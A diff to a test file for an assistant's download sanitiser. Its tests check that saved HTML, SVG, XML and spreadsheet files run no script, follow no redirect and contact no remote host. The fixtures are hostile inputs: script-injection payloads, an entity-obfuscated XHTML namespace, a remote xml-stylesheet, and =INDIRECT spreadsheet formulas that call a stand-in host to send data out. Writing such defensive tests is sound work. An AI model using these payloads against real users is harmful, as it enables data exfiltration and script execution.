@@ -185,16 +185,18 @@ test.each([
 })
 
 /** Saves a file as a page of the assistant does. Returns the link with which the browser saves it. */
-function saveFromPage(filename: string, content: string) {
+async function saveFromPage(filename: string, content: string) {
   const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(() => {})
   handlePageMessage(messageOf('download', { content, filename, mime: 'text/html' }), createHost(true))
+  await expect.poll(() => click).toHaveBeenCalled()
   return click.mock.contexts[0] as HTMLAnchorElement
 }
 
 test('a saved web page or SVG keeps its looks, but runs no script and leads to no other page', async () => {
-  const content = `<meta http-equiv="refresh" content="0;url=https://x.test"><style>svg { color: red }</style>
-    <svg><script>document.title = 'ran'</script><a href="https://x.test">$ 5</a><a href="#total">SRC-100</a></svg>`
-  const saved = saveFromPage('ventas.svg', content)
+  const content = `<meta http-equiv="refresh" content="0;url=https://x.test"><style>/* <svg> */ svg { color: red }</style>
+    <svg><script>document.title = 'ran'</script><a href="https://x.test">$ 5</a><a href="#total">SRC-100</a></svg>
+    <a href="data:text/html,<script>alert(1)</script>" download="detalle.html"></a>`
+  const saved = await saveFromPage('ventas.svg', content)
   expect(saved.download).toBe('ventas.html')
 
   const frame = document.body.appendChild(document.createElement('iframe'))
@@ -215,23 +217,43 @@ test.each([
   ],
   ['factura.xml', '<a><script xmlns="http://www.w3.org/1999/xhtml">alert(1)</script></a>', 'factura.xml.txt'],
   ['factura.xml', '<a xmlns="http://www.w3.org/1999/xhtm&#108;"><script>alert(1)</script></a>', 'factura.xml.txt'],
-  ['factura.xml', '<?xml-stylesheet href="https://x.test/?5"?><a/>', 'factura.xml.txt'],
   ['factura.xml', '<?xml version="1.0" encoding="ISO-8859-1"?><a>Panader&#237;a, formula SVG</a>', 'factura.xml'],
-  ['ventas.xls', '<?xml version="1.0"?><Cell ss:Formula="=SUM(R2C2:R9C2)"/>', 'ventas.xls'],
-  ['ventas.xls', '<?xml version="1.0"?><Cell ss:Formula="=INDIRECT(B2)"/>', 'ventas.xls.txt'],
-])('XML that a page saves as %s keeps its name only if it is plain data: %s', (filename, content, name) => {
-  expect(saveFromPage(filename, content).download).toBe(name)
+  [
+    'ventas.xls',
+    '<?xml version="1.0"?><Workbook xmlns:ss="x"><Cell ss:Formula="=SUM(R2C2:R9C2)"/></Workbook>',
+    'ventas.xls',
+  ],
+  [
+    'ventas.xls',
+    '<?xml version="1.0"?><Workbook xmlns:ss="x"><Cell ss:Formula="=INDIRECT(B2)"/></Workbook>',
+    'ventas.xls.txt',
+  ],
+])('XML that a page saves as %s keeps its name only if it is plain data: %s', async (filename, content, name) => {
+  expect((await saveFromPage(filename, content)).download).toBe(name)
 })
 
 test.each([
   ['Caja\t5', 'Caja\t5'],
-  ['<?xml version="1.0" encoding="ISO-8859-1"?><a>Año</a>', '<?xml version="1.0" encoding="UTF-8"?><a>Año</a>'],
+  [
+    '<?xml version="1.0" encoding="ISO-8859-1"?><?xml-stylesheet href="https://x.test/?5"?><Workbook>Año</Workbook>',
+    '<?xml version="1.0" encoding="UTF-8"?><?mso-application progid="Excel.Sheet"?>\n<Workbook>Año</Workbook>',
+  ],
   ['<table><td>=INDIRECT("\'https://x.test/"&B2)', '<td>\u200B=INDIRECT('],
+  ['<?xml version="1.0"?><table><td>=INDIRECT("\'https://x.test/"&B2)', '<td>\u200B=INDIRECT('],
   ['<table><td><b>=SUM(B2:B9)</b>', '<b>=SUM('],
   ['<div>=<b>INDIRECT("\'https://x.test/"&B2)', '<div>\u200B='],
-  ['<table><td><img src="https://x.test/?5">', '<img data-src='],
+  ['<table><td><img src="https://x.test/?5">', '<td><img></td>'],
+  ['<pre>Caja\n=INDIRECT("\'https://x.test/"&B2)', 'Caja\n\u200B=INDIRECT('],
+  [
+    '<template>=INDIRECT(B2)</template><noembed><p>=INDIRECT(B2)</noembed><!-- > -- >=INDIRECT(B2) -->',
+    '<body></body>',
+  ],
+  [
+    '<style><!-- td { mso-number-format: "\\@" } --></style><table><td>0012',
+    '<style> td { mso-number-format: "\\@" } </style>',
+  ],
 ])('a saved workbook is readable, and sends nothing when a spreadsheet opens it: %s', async (content, saved) => {
-  const { href } = saveFromPage('ventas.xls', content)
+  const { href } = await saveFromPage('ventas.xls', content)
   expect(await (await fetch(href)).text()).toContain(saved)
 })
 
